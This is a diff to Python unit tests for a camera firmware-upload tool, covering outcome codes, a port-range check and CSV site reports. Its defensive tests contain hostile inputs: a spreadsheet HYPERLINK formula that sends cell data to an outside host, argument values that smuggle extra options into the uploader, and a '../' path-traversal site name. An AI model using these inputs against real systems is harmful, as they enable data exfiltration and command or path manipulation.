@@ -62,33 +62,33 @@ class UploaderOutcome(unittest.TestCase):
         ("back at once", 0, SUCCESS, "progress 5 5\nback 0\n",
          ("back", "Back after 0 s", True, False, "The camera is back after 0 s.", 0, 5, 5)),
         ("success without the back line", 0, SUCCESS, "progress 5 5\n",
-         ("not back", "The camera did not come back", True, True, "KV-webui-tool ended without the camera back",
+         ("not-back", "The camera did not come back", True, True, "KV-webui-tool ended without the camera back",
           None, 5, 5)),
         ("wrong account", 246, "\nStarting update ...\n\nERROR: Wrong username or password\n",
          "progress 0 70000\nprogress 70000 70000\nwaiting\n",
-         ("unauthorized", "Wrong user name or password", False, True, "ERROR: Wrong username or password", None,
+         ("wrong-password", "Wrong user name or password", False, True, "ERROR: Wrong username or password", None,
           70000, 70000)),
         ("not back", 247, SUCCESS + "The camera is restarting ...\n\nERROR: The camera did not come back\n",
          "progress 9 9\nrestarting\n",
-         ("not back", "The camera did not come back", True, True, "ERROR: The camera did not come back", None,
+         ("not-back", "The camera did not come back", True, True, "ERROR: The camera did not come back", None,
           9, 9)),
         ("not restarted", 248, "\nERROR: The camera did not restart\n", "",
-         ("not restarted", "The camera did not restart", True, True, "ERROR: The camera did not restart", None,
+         ("not-restarted", "The camera did not restart", True, True, "ERROR: The camera did not restart", None,
           None, None)),
         ("unreachable", 255, "\nStarting update ...\n\nERROR: Cant connect to Host\n", "",
-         ("connect failed", "Not reachable or connection lost", False, True, "ERROR: Cant connect to Host", None,
+         ("connect-failed", "Not reachable or connection lost", False, True, "ERROR: Cant connect to Host", None,
           None, None)),
         ("refused", 253, "\nERROR: The camera refused the package\n", "progress 3 9\n",
-         ("refused", "Refused by the camera", False, True, "ERROR: The camera refused the package", None, 3, 9)),
+         ("refused-by-camera", "Refused by the camera", False, True, "ERROR: The camera refused the package", None, 3, 9)),
         ("check failed", 2, "\nMissing parameter: port\nUse -help option for detailed description\n", "",
          ("usage", "Missing or wrong parameter", False, True, "Missing parameter: port", None, None, None)),
         ("no message of its own", 254, "\nStarting update ...\n", "progress 9 9\nwaiting\n",
-         ("no answer", "No answer from the camera", False, True, "ERROR: No answer from the camera", None, 9, 9)),
+         ("no-answer", "No answer from the camera", False, True, "ERROR: No answer from the camera", None, 9, 9)),
         ("killed", -9, "\nStarting update ...\n", "progress 1 9\n",
-         ("unexpected", "The uploader ended unexpectedly", False, True, "KV-webui-tool was ended by signal 9",
+         ("ended-unexpectedly", "The uploader ended unexpectedly", False, True, "KV-webui-tool was ended by signal 9",
           None, 1, 9)),
         ("silent crash", 134, "", "",
-         ("unexpected", "The uploader ended unexpectedly", False, True, "KV-webui-tool ended with exit status 134",
+         ("ended-unexpectedly", "The uploader ended unexpectedly", False, True, "KV-webui-tool ended with exit status 134",
           None, None, None)),
         ("noise on the channel", 0, SUCCESS, "progress x 9\nprogress 4\nback soon\nback 3\nback 3 4\n",
          ("back", "Back after 3 s", True, False, "The camera is back after 3 s.", 3, None, None)),
@@ -155,15 +155,17 @@ exit "$FAKE_RC"
         cases = [
             ("back", 0, SUCCESS, "progress 9 9\\nback 5\\n", {}, (True, False, True, "back", "Back after 5 s")),
             ("not back", 247, "\\nERROR: The camera did not come back\\n", "progress 9 9\\n", {},
-             (True, True, True, "not back", "The camera did not come back")),
+             (True, True, True, "not-back", "The camera did not come back")),
             ("not restarted", 248, "\\nERROR: The camera did not restart\\n", "", {},
-             (True, True, True, "not restarted", "The camera did not restart")),
+             (True, True, True, "not-restarted", "The camera did not restart")),
             ("wrong account", 246, "\\nERROR: Wrong username or password\\n", "", {},
-             (True, True, False, "unauthorized", "Wrong user name or password")),
+             (True, True, False, "wrong-password", "Wrong user name or password")),
             ("user read as -h", 0, SUCCESS, "back 1\\n", {"user": "-hans"},
-             (False, True, False, "usage", "Missing or wrong parameter")),
+             (False, True, False, "job-refused", "Refused before sending")),
             ("package read as -P", 0, SUCCESS, "back 1\\n", {"package": "-Pweb.bin"},
-             (False, True, False, "usage", "Missing or wrong parameter")),
+             (False, True, False, "job-refused", "Refused before sending")),
+            ("port out of range", 0, SUCCESS, "back 1\\n", {"port": 70000},
+             (False, True, False, "job-refused", "Refused before sending")),
         ]
         for name, rc, out, err, args, want in cases:
             with self.subTest(name):
@@ -281,7 +283,7 @@ class Reports(unittest.TestCase):
         row = dict(site="shop_a", address="198.18.1.10", hostname='door, "east"', series="VGA",
                    package="web ui.bin", package_bytes=70000, package_sha256="ab" * 32,
                    started="2026-12-25T21:20:33+01:00", ended="2026-12-25T21:20:40+01:00",
-                   result="The camera is back after 7 s", exit_status=0, back_after=7)
+                   result="Back after 7 s", outcome="back", exit_status=0, back_after=7)
         hostvars = {
             "a1": {"update_cameras_row": row},
             "a2": {"ansible_host": "198.18.1.9", "series": "VGA", "camera_hostname": "till\nback"},
@@ -292,16 +294,32 @@ class Reports(unittest.TestCase):
         text = reports["shop_a"]
         self.assertTrue(text.endswith("\r\n"))
         header = ("camera address,host name,series,package file name,package size in bytes,package SHA-256,"
-                  "started,ended,result,exit status,seconds until back\r\n")
+                  "started,ended,result,outcome,exit status,seconds until back\r\n")
         self.assertTrue(text.startswith(header))
         # Sorted by address as numbers: .9 before .10.
         self.assertEqual(text[len(header):],
-                         '198.18.1.9,"till\nback",VGA,,,,,,Not started,,\r\n'
+                         '198.18.1.9,"till\nback",VGA,,,,,,Not started,not-started,,\r\n'
                          '198.18.1.10,"door, ""east""",VGA,web ui.bin,70000,' + "ab" * 32 +
-                         ",2026-12-25T21:20:33+01:00,2026-12-25T21:20:40+01:00,The camera is back after 7 s,0,7\r\n")
+                         ",2026-12-25T21:20:33+01:00,2026-12-25T21:20:40+01:00,Back after 7 s,back,0,7\r\n")
         rows = list(csv.reader(io.StringIO(reports["elsewhere"], newline="")))
         self.assertEqual(rows[1][:2], ["198.18.2.1", "b1"])  # no host name: its inventory name
         self.assertEqual(rows[1][8], "Not started")
+
+    def test_fields_a_spreadsheet_would_run(self):
+        # A host name from a name service and a package's file name reach the report as they are.
+        row = dict(site="s", address="198.18.1.10", hostname='=HYPERLINK("http://x/?"&A1,"click")',
+                   series="VGA", package="@sum.bin", package_bytes=1, result="Back after 1 s", outcome="back",
+                   exit_status=0, back_after=1)
+        cases = [("=", "'="), ("@", "'@"), ("+1", "'+1"), ("-1", "'-1"), ("\tx", "'\tx"), ("\rx", "'\rx"),
+                 ("a=b", "a=b"), ("", "")]
+        for text, want in cases:
+            with self.subTest(text=text):
+                self.assertEqual(tables.spreadsheet_safe(text), want)
+        text = report.site_reports({"a": {"update_cameras_row": row}}, ["a"], self.groups)["s"]
+        fields = list(csv.reader(io.StringIO(text, newline="")))[1]
+        self.assertEqual(fields[1], '\'=HYPERLINK("http://x/?"&A1,"click")')
+        self.assertEqual(fields[3], "'@sum.bin")
+        self.assertEqual(fields[8:10], ["Back after 1 s", "back"])
 
     def test_a_site_name_that_leaves_the_folder(self):
         hostvars = {"a1": {"ansible_host": "198.18.1.9", "site": "../escaped"}}
